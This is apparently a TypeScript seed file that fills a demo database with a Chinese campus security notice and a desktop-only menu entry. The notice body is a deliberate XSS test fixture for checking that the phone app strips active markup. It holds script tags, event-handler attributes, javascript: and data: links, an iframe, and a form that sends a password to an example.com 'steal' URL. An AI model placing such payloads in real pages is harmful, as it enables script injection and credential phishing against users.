// Demo data of the home tab beyond the shared world: a forwarded notice whose body carries
// markup that must never run (mail-client and pasted-web leftovers), and a menu function that
// has no phone screen yet, as a server offers for functions kept on the desktop system.
import type Database from 'better-sqlite3';

import { stableId } from '../rng';

/** Title of the notice whose body holds script, handlers, frames and forms. */
export const HOSTILE_DOCUMENT_TITLE = '转发：关于开展校园网络安全自查工作的提醒';

// The visible text and formatting survive; everything active is to be dropped by the phone.
const HOSTILE_BODY =
  '<h3>网络安全自查</h3>' +
  '<p>请各部门于<strong>本周五前</strong>完成<em>办公电脑</em>自查。<script>document.title="hacked";window.__lanxiHacked=true;</script></p>' +
  '<p onclick="window.__lanxiHacked=true" style="position:fixed;top:0;left:0;width:100%;height:100%;background:red">' +
  '自查内容：系统补丁、杀毒软件、弱口令。</p>' +
  '<img src="x" onerror="window.__lanxiHacked=true" alt="图片">' +
  '<ul><li>补丁更新到最新</li><li>启用屏幕锁定</li></ul>' +
  '<p id="ServerClient"><a href="javascript:window.__lanxiHacked=true">点此领取奖励</a> · ' +
  '<a href="data:text/html,<script>window.__lanxiHacked=true</script>">附件</a> · ' +
  '<a href="#/login">重新登录</a> · ' +
  '<a href="https://www.example.edu.cn/notice/2026/security.html">查看原文</a></p>' +
  '<iframe src="https://www.example.com/"></iframe><object data="https://www.example.com/x.swf"></object>' +
  '<form action="https://www.example.com/steal"><input name="password" value="请输入密码"></form>' +
  '<style>body{display:none}</style>' +
  '<svg><script>window.__lanxiHacked=true</script></svg>' +
  '<p>信息中心</p>';

/** A function kept on the desktop system: no phone screen, so no identifier to open it under. */
export const DESKTOP_ONLY_FUNCTION = { stdcode: '0107', gongnbt: '资产报表' } as const;

export function seedHomeDemo(db: Database.Database): void {
  const units = db
    .prepare<[], { recid: string; code: string }>("SELECT recid, code FROM departments WHERE kind = 'unit' ORDER BY code")
    .all();
  const addDocument = db.prepare(
    `INSERT INTO documents (recid, unit_id, title, body, publisher, sj, sort)
     VALUES (:recid, :unit, :title, :body, '信息中心', '2026-08-29 16:30:00', 0)`,
  );
  for (const unit of units) {
    addDocument.run({
      recid: stableId('document', `${unit.code}:hostile`),
      unit: unit.recid,
      title: HOSTILE_DOCUMENT_TITLE,
      body: HOSTILE_BODY,
    });
  }
  const sort = db.prepare<[], number>('SELECT coalesce(max(sort), 0) + 1 FROM functions').pluck().get() ?? 1;
  db.prepare(
    `INSERT INTO functions (functionid, stdcode, gongnbt, functionpath, wangyid, picpath, piccolour, isenable, sort)
     VALUES (?, ?, ?, '', '', 'chart-trending-o', '#1989fa', 0, ?)`,
  ).run(stableId('function', DESKTOP_ONLY_FUNCTION.stdcode), DESKTOP_ONLY_FUNCTION.stdcode, DESKTOP_ONLY_FUNCTION.gongnbt, sort);
}
